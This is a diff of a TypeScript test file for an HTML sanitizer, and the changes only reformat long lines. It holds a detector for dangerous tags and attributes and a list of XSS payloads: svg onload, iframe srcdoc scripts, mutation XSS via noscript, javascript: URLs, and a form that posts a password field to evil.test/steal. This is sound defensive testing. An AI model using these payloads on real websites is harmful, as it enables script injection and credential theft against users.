@@ -28,10 +28,12 @@ function dangers(html: string): string[] {
   const found: string[] = [];
   for (const el of doc.body.querySelectorAll("*")) {
     const tag = el.tagName.toLowerCase();
-    if (/^(script|iframe|frame|object|embed|form|input|button|textarea|svg|math|style|link|meta|base)$/.test(tag)) found.push(tag);
+    if (/^(script|iframe|frame|object|embed|form|input|button|textarea|svg|math|style|link|meta|base)$/.test(tag))
+      found.push(tag);
     for (const a of el.attributes) {
       if (a.name.startsWith("on")) found.push(`${tag}@${a.name}`);
-      if (/^\s*(javascript|vbscript|data:text\/html)/i.test(a.value) && /href|src|action|xlink/.test(a.name)) found.push(`${tag}@${a.name}=${a.value}`);
+      if (/^\s*(javascript|vbscript|data:text\/html)/i.test(a.value) && /href|src|action|xlink/.test(a.name))
+        found.push(`${tag}@${a.name}=${a.value}`);
       if (a.name === "style" && /url\(|position|expression/i.test(a.value)) found.push(`${tag}@style`);
     }
   }
@@ -50,17 +52,26 @@ const hostile: [string, string][] = [
   ["iframe", `<iframe src="https://evil.test"></iframe>`],
   ["iframe srcdoc", `<iframe srcdoc="<script>parent.pwned = true</script>"></iframe>`],
   ["frameset", `<frameset><frame src="javascript:window.pwned=true"></frameset>`],
-  ["object and embed", `<object data="javascript:window.pwned=true"></object><embed src="javascript:window.pwned=true">`],
+  [
+    "object and embed",
+    `<object data="javascript:window.pwned=true"></object><embed src="javascript:window.pwned=true">`,
+  ],
   ["svg with script", `<svg><script>window.pwned = true</script><circle r="4"/></svg>`],
   ["svg onload", `<svg onload="window.pwned = true"></svg>`],
-  ["svg animate href", `<svg><a><animate attributeName="href" values="javascript:window.pwned=true"/><text>x</text></a></svg>`],
+  [
+    "svg animate href",
+    `<svg><a><animate attributeName="href" values="javascript:window.pwned=true"/><text>x</text></a></svg>`,
+  ],
   ["math with link", `<math><mtext><a href="javascript:window.pwned=true">x</a></mtext></math>`],
   ["form with action", `<form action="https://evil.test/steal"><input name="pwd"><button>ok</button></form>`],
   ["button formaction", `<button formaction="javascript:window.pwned=true">ok</button>`],
   ["meta refresh", `<meta http-equiv="refresh" content="0;url=javascript:window.pwned=true">`],
   ["base href", `<base href="https://evil.test/">`],
   ["style tag", `<style>body{display:none}</style>`],
-  ["style overlay", `<div style="position:fixed;top:0;left:0;z-index:9999;background:url(https://evil.test/a.png)">x</div>`],
+  [
+    "style overlay",
+    `<div style="position:fixed;top:0;left:0;z-index:9999;background:url(https://evil.test/a.png)">x</div>`,
+  ],
   ["style expression", `<p style="width: expression(alert(1))">x</p>`],
   ["mutation via noscript", `<noscript><p title="</noscript><img src=x onerror=window.pwned=true>"></noscript>`],
   ["unclosed img in attribute", `<img src=x onerror=window.pwned=true//`],
@@ -69,16 +80,48 @@ const hostile: [string, string][] = [
 ];
 
 const ordinary: [string, string, string[]][] = [
-  ["paragraphs and inline formatting", `<p>一 <strong>二</strong> <em>三</em> <u>四</u> <s>五</s></p><br>`, ["<strong>二</strong>", "<em>三</em>", "<u>四</u>", "<br>"]],
-  ["headings and lists", `<h2>标题</h2><ul><li>甲</li></ul><ol><li>乙</li></ol>`, ["<h2>标题</h2>", "<ul><li>甲</li></ul>", "<ol><li>乙</li></ol>"]],
-  ["a table", `<table><thead><tr><th>A</th></tr></thead><tbody><tr><td colspan="2">1</td></tr></tbody></table>`, ["<table>", "<th>A</th>", `<td colspan="2">1</td>`]],
-  ["a picture of the server", `<img src="/uploads/article/a.png" alt="图">`, [`src="${IMG}/uploads/article/a.png"`, `alt="图"`, `loading="lazy"`]],
+  [
+    "paragraphs and inline formatting",
+    `<p>一 <strong>二</strong> <em>三</em> <u>四</u> <s>五</s></p><br>`,
+    ["<strong>二</strong>", "<em>三</em>", "<u>四</u>", "<br>"],
+  ],
+  [
+    "headings and lists",
+    `<h2>标题</h2><ul><li>甲</li></ul><ol><li>乙</li></ol>`,
+    ["<h2>标题</h2>", "<ul><li>甲</li></ul>", "<ol><li>乙</li></ol>"],
+  ],
+  [
+    "a table",
+    `<table><thead><tr><th>A</th></tr></thead><tbody><tr><td colspan="2">1</td></tr></tbody></table>`,
+    ["<table>", "<th>A</th>", `<td colspan="2">1</td>`],
+  ],
+  [
+    "a picture of the server",
+    `<img src="/uploads/article/a.png" alt="图">`,
+    [`src="${IMG}/uploads/article/a.png"`, `alt="图"`, `loading="lazy"`],
+  ],
   ["a picture elsewhere stays", `<img src="https://cdn.test/b.jpg">`, [`src="https://cdn.test/b.jpg"`]],
   ["a protocol-relative picture stays", `<img src="//cdn.test/c.jpg">`, [`src="//cdn.test/c.jpg"`]],
-  ["editor styles", `<p style="text-align: center; color: rgb(255, 0, 0)">居中</p>`, [`style="text-align: center; color: rgb(255, 0, 0)"`]],
-  ["a web link opens outside the app", `<a href="https://example.test/x">x</a>`, [`href="https://example.test/x"`, `target="_blank"`, `rel="noopener noreferrer"`]],
-  ["a video of the server", `<video src="/uploads/video/v.mp4" poster="/uploads/v.png" autoplay></video>`, [`src="${IMG}/uploads/video/v.mp4"`, `poster="${IMG}/uploads/v.png"`, "controls"]],
-  ["blockquote, pre, code, hr", `<blockquote>引</blockquote><pre><code>a &lt; b</code></pre><hr>`, ["<blockquote>引</blockquote>", "<code>a &lt; b</code>", "<hr>"]],
+  [
+    "editor styles",
+    `<p style="text-align: center; color: rgb(255, 0, 0)">居中</p>`,
+    [`style="text-align: center; color: rgb(255, 0, 0)"`],
+  ],
+  [
+    "a web link opens outside the app",
+    `<a href="https://example.test/x">x</a>`,
+    [`href="https://example.test/x"`, `target="_blank"`, `rel="noopener noreferrer"`],
+  ],
+  [
+    "a video of the server",
+    `<video src="/uploads/video/v.mp4" poster="/uploads/v.png" autoplay></video>`,
+    [`src="${IMG}/uploads/video/v.mp4"`, `poster="${IMG}/uploads/v.png"`, "controls"],
+  ],
+  [
+    "blockquote, pre, code, hr",
+    `<blockquote>引</blockquote><pre><code>a &lt; b</code></pre><hr>`,
+    ["<blockquote>引</blockquote>", "<code>a &lt; b</code>", "<hr>"],
+  ],
   ["text with entities", `<p>5 &gt; 3 &amp; 2 &lt; 4</p>`, ["5 &gt; 3 &amp; 2 &lt; 4"]],
 ];
 
